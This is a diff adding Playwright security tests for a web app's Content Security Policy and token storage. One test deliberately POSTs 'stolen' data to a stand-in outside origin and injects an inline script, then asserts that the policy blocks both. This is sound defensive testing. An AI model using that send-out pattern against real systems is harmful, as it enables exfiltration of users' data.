@@ -1,0 +1,120 @@
+// What the page lets in and out, in a real Chromium against the demo back office: the built page
+// carries its Content Security Policy and still signs in and syncs under it; it cannot reach
+// another origin nor run injected inline script; and the token of a real sign-in is nowhere in
+// the clear: not in the address, the page, localStorage, IndexedDB or the database.
+
+import { expect, test } from '@playwright/test';
+import type { TestHandle } from '../src/start/testHandle';
+import { SignInPage } from './pages/SignInPage';
+import { appPort } from './ports';
+import { reseedRegions } from './reseed';
+
+declare global {
+  var __velunorTest: TestHandle | undefined;
+  var __violations: { directive: string; blocked: string }[] | undefined;
+}
+
+test.beforeEach(async ({ page }) => {
+  await reseedRegions();
+  await page.addInitScript(() => {
+    globalThis.__violations = [];
+    document.addEventListener('securitypolicyviolation', (event) => {
+      globalThis.__violations?.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
+    });
+  });
+});
+
+test('under its policy the app signs in and syncs, reaches no other origin and runs no injected script', async ({
+  page,
+}) => {
+  const signIn = new SignInPage(page);
+  await signIn.open();
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
+  await signIn.signInAs('rep@sy.velunor.test');
+  // The sign-in's sync has pulled a Snapshot through the worker's SQLite on OPFS.
+  await expect
+    .poll(() =>
+      page.evaluate(
+        async () => (await globalThis.__velunorTest!.query("SELECT k FROM kv WHERE k = 'snapshot'")).length,
+      ),
+    )
+    .toBe(1);
+  expect(await page.evaluate(() => globalThis.__violations)).toEqual([]);
+
+  const elsewhere = `http://127.0.0.1:${appPort + 9}/collect`;
+  const attempt = await page.evaluate(async (address) => {
+    const fetched = await fetch(address, { method: 'POST', body: 'stolen' }).then(
+      () => 'sent',
+      () => 'blocked',
+    );
+    const script = document.createElement('script');
+    script.textContent = 'globalThis.__injectedRan = true;';
+    document.body.append(script);
+    await new Promise((resolve) => setTimeout(resolve, 100));
+    return { fetched, ran: (globalThis as { __injectedRan?: boolean }).__injectedRan === true };
+  }, elsewhere);
+  expect(attempt).toEqual({ fetched: 'blocked', ran: false });
+  const violations = await page.evaluate(() => globalThis.__violations ?? []);
+  expect(violations).toContainEqual({ directive: 'connect-src', blocked: elsewhere });
+  expect(violations.map((violation) => violation.directive)).toContain('script-src-elem');
+});
+
+test('the token of a real sign-in is nowhere in the clear', async ({ page }) => {
+  const signIn = new SignInPage(page);
+  await signIn.open();
+  await signIn.signInAs('rep@sy.velunor.test');
+  const token = await page.evaluate(() => globalThis.__velunorTest!.platform.secureStore.read('token'));
+  expect(token).toMatch(/.{16,}/);
+
+  const found = await page.evaluate(async (secret) => {
+    const bytes = new TextEncoder().encode(secret);
+    const holds = (value: unknown): boolean => {
+      if (typeof value === 'string') return value.includes(secret);
+      if (value instanceof ArrayBuffer || ArrayBuffer.isView(value)) {
+        const view =
+          value instanceof ArrayBuffer
+            ? new Uint8Array(value)
+            : new Uint8Array(value.buffer, value.byteOffset, value.byteLength);
+        for (let i = 0; i + bytes.length <= view.length; i++) {
+          if (bytes.every((b, j) => view[i + j] === b)) return true;
+        }
+        return false;
+      }
+      if (typeof value === 'object' && value !== null) return Object.values(value).some(holds);
+      return false;
+    };
+    const places: string[] = [];
+    if (holds(location.href)) places.push('address');
+    if (holds(document.documentElement.outerHTML)) places.push('page');
+    if (holds(document.title)) places.push('title');
+    for (let i = 0; i < localStorage.length; i++) {
+      const key = localStorage.key(i)!;
+      if (holds(key) || holds(localStorage.getItem(key))) places.push(`localStorage/${key}`);
+    }
+    if (holds(JSON.stringify({ ...sessionStorage }))) places.push('sessionStorage');
+    for (const info of await indexedDB.databases()) {
+      const db = await new Promise<IDBDatabase>((resolve, reject) => {
+        const req = indexedDB.open(info.name!);
+        req.onsuccess = () => resolve(req.result);
+        req.onerror = () => reject(req.error);
+      });
+      for (const name of Array.from(db.objectStoreNames)) {
+        const store = db.transaction(name).objectStore(name);
+        const all = await Promise.all(
+          [store.getAllKeys(), store.getAll()].map(
+            (req) => new Promise<unknown>((resolve) => (req.onsuccess = () => resolve(req.result))),
+          ),
+        );
+        if (holds(all)) places.push(`indexedDB/${info.name}/${name}`);
+      }
+      db.close();
+    }
+    const { query } = globalThis.__velunorTest!;
+    for (const table of ['kv', 'outbox', 'activity']) {
+      if (holds(await query(`SELECT * FROM ${table}`))) places.push(`database/${table}`);
+    }
+    return places;
+  }, token!);
+  expect(found).toEqual([]);
+});
